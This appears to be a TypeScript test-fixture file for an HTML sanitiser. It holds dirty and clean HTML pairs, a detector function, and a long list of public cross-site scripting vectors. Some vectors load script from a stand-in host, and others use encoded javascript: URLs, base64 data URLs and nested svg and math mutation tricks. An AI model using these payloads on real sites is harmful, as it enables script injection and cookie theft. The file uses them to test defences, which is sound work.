import { ALLOWED_ATTR, ALLOWED_TAGS } from '../policy';

/**
 * Sanitiser cases shared by the unit test (happy-dom) and the browser test (Chromium).
 * `browser` marks a case whose input relies on the standard HTML parser and tree walker
 * (content lifted out of a removed element); happy-dom diverges there, so only Chromium
 * checks it.
 */
export interface SanitizeCase {
  name: string;
  dirty: string;
  clean: string;
  browser?: boolean;
}

export const SANITIZE_CASES: SanitizeCase[] = [
  { name: 'script', dirty: '<p>a</p><script>alert(1)</script>', clean: '<p>a</p>' },
  { name: 'iframe', dirty: '<iframe src="https://x.test"></iframe><b>b</b>', clean: '<b>b</b>' },
  { name: 'form and input', dirty: '<form action="https://x.test"><input name="q">t</form>', clean: 't', browser: true },
  { name: 'svg with its content', dirty: '<svg><g onload="alert(1)"><text>t</text></g></svg>ok', clean: 'ok' },
  { name: 'style element', dirty: '<style>body{}</style>x', clean: 'x' },
  { name: 'unknown element keeps its text', dirty: '<blink>hi</blink>', clean: 'hi' },
  { name: 'event handler', dirty: '<div onclick="alert(1)" title="t">x</div>', clean: '<div title="t">x</div>' },
  { name: 'data attribute', dirty: '<span data-id="3" class="c">x</span>', clean: '<span class="c">x</span>' },
  { name: 'srcset', dirty: '<img src="https://x.test/a.png" srcset="https://x.test/b.png 2x">', clean: '<img src="https://x.test/a.png">' },
  { name: 'data: image', dirty: '<img src="data:image/png;base64,AAAA" alt="a">', clean: '<img alt="a">' },
  { name: 'javascript: link', dirty: '<a href="javascript:alert(1)">x</a>', clean: '<a>x</a>' },
  { name: 'JavaScript: in mixed case with spaces', dirty: '<a href="  JaVaScRiPt:alert(1)">x</a>', clean: '<a>x</a>' },
  { name: 'vbscript: link', dirty: '<a href="vbscript:msgbox(1)">x</a>', clean: '<a>x</a>' },
  { name: 'file-transfer scheme', dirty: '<a href="ftp://x.test/f">x</a>', clean: '<a>x</a>' },
  { name: 'https link gets rel, replacing its own; target stays', dirty: '<a href="https://x.test" rel="opener" target="_blank">x</a>', clean: '<a href="https://x.test" rel="noopener noreferrer nofollow" target="_blank">x</a>' },
  { name: 'relative link kept', dirty: '<a href="docs/page.html">x</a>', clean: '<a href="docs/page.html" rel="noopener noreferrer nofollow">x</a>' },
  { name: 'path and anchor kept', dirty: '<a href="/help">a</a><a href="#top">b</a>', clean: '<a href="/help" rel="noopener noreferrer nofollow">a</a><a href="#top" rel="noopener noreferrer nofollow">b</a>' },
  { name: 'mailto and tel kept', dirty: '<a href="mailto:a@x.test">m</a>', clean: '<a href="mailto:a@x.test" rel="noopener noreferrer nofollow">m</a>' },
  { name: 'style with url(javascript:) removed whole', dirty: `<p style="color: red; background: url( 'javascript:alert(1)')">x</p>`, clean: '<p>x</p>' },
  { name: 'style with expression() removed', dirty: '<p style="width: expression (alert(1))">x</p>', clean: '<p>x</p>' },
  { name: 'ordinary colour style stays', dirty: '<p style="color: red">x</p>', clean: '<p style="color: red">x</p>' },
  { name: 'font element and its attributes', dirty: '<font color="red" face="serif" size="3">x</font>', clean: '<font color="red" face="serif" size="3">x</font>' },
];

/** Public cross-site scripting vectors, cheat-sheet style. */
export const XSS_VECTORS = [
  '<SCRIPT SRC=https://xss.test/xss.js></SCRIPT>',
  '<IMG SRC="javascript:alert(\'XSS\');">',
  '<IMG SRC=JaVaScRiPt:alert(\'XSS\')>',
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  '<a onmouseover="alert(document.cookie)">xxs link</a>',
  '<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>',
  '<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>',
  '<IMG SRC=# onmouseover="alert(\'xxs\')">',
  '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>',
  '<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">',
  '<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>',
  '<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>',
  '<IMG SRC="jav\tascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x09;ascript:alert(\'XSS\');">',
  '<IMG SRC="jav&#x0A;ascript:alert(\'XSS\');">',
  '<IMG SRC=" &#14;  javascript:alert(\'XSS\');">',
  '<SCRIPT/XSS SRC="https://xss.test/xss.js"></SCRIPT>',
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  '<<SCRIPT>alert("XSS");//\\<</SCRIPT>',
  '<SCRIPT SRC=https://xss.test/xss.js?< B >',
  '<IMG SRC="`<javascript:alert>`(\'XSS\')"',
  '<iframe src=https://xss.test/scriptlet.html <',
  '\\";alert(\'XSS\');//',
  '</TITLE><SCRIPT>alert("XSS");</SCRIPT>',
  '<INPUT TYPE="IMAGE" SRC="javascript:alert(\'XSS\');">',
  '<BODY BACKGROUND="javascript:alert(\'XSS\')">',
  '<IMG DYNSRC="javascript:alert(\'XSS\')">',
  '<IMG LOWSRC="javascript:alert(\'XSS\')">',
  '<STYLE>li {list-style-image: url("javascript:alert(\'XSS\')");}</STYLE><UL><LI>XSS</br>',
  '<svg/onload=alert(\'XSS\')>',
  '<LINK REL="stylesheet" HREF="javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert(\'XSS\');">',
  '<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">',
  '<IFRAME SRC="javascript:alert(\'XSS\');"></IFRAME>',
  '<FRAMESET><FRAME SRC="javascript:alert(\'XSS\');"></FRAMESET>',
  '<TABLE BACKGROUND="javascript:alert(\'XSS\')">',
  '<TABLE><TD BACKGROUND="javascript:alert(\'XSS\')">',
  '<DIV STYLE="background-image: url(javascript:alert(\'XSS\'))">',
  '<DIV STYLE="background-image:\\0075\\0072\\006C\\0028\'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029\'\\0029">',
  '<DIV STYLE="width: expression(alert(\'XSS\'));">',
  '<IMG STYLE="xss:expr/*XSS*/ession(alert(\'XSS\'))">',
  '<BASE HREF="javascript:alert(\'XSS\');//">',
  '<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.test/scriptlet.html"></OBJECT>',
  '<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>',
  '<a href="&#1;javascript:alert(1)">x</a>',
  '<a href="java&#0;script:alert(1)">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<details open ontoggle=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<textarea><script>alert(1)</script></textarea>',
  '<object data="javascript:alert(1)"></object>',
  '<a href="https://ok.test" onclick="alert(1)" style="background:url(javascript:alert(1))">ok</a>',
  '<p><a xlink:href="javascript:alert(1)">x</a></p>',
  '<template><script>alert(1)</script></template>',
  '<isindex action="javascript:alert(1)" type=image>',
  '<img src="x:gif" onerror="window[\'al\'+\'ert\'](0)">',
  '<div id="x" data-bind="html: evil" srcdoc="<script>alert(1)</script>">t</div>',
];

const ALLOWED_TAG_SET = new Set(ALLOWED_TAGS.map((tag) => tag.toUpperCase()));
const ALLOWED_ATTR_SET = new Set(ALLOWED_ATTR);
const SCRIPTED_ADDRESS = /^\s*(?:javascript|vbscript|data):/i;
const SCRIPTED_STYLE = /javascript:|expression\s*\(/i;

/**
 * Everything in sanitised HTML that could run script: an element outside the allow-list,
 * an attribute outside it (event handlers included), a script or data address, a script style.
 * Parses with the given document, so it runs in a page as well as in a test.
 */
export function findExecutable(html: string, doc: Document = document): string[] {
  const host = doc.createElement('template');
  host.innerHTML = html;
  const found: string[] = [];
  for (const element of Array.from(host.content.querySelectorAll('*'))) {
    // Compared in upper case: only HTML elements report their tag name so, foreign ones are flagged.
    if (!ALLOWED_TAG_SET.has(element.tagName)) found.push(`element ${element.tagName}`);
    for (const attribute of Array.from(element.attributes)) {
      if (!ALLOWED_ATTR_SET.has(attribute.name)) found.push(`attribute ${attribute.name}`);
      if (SCRIPTED_ADDRESS.test(attribute.value)) found.push(`address ${attribute.value}`);
      if (attribute.name === 'style' && SCRIPTED_STYLE.test(attribute.value)) found.push(`style ${attribute.value}`);
    }
  }
  return found;
}
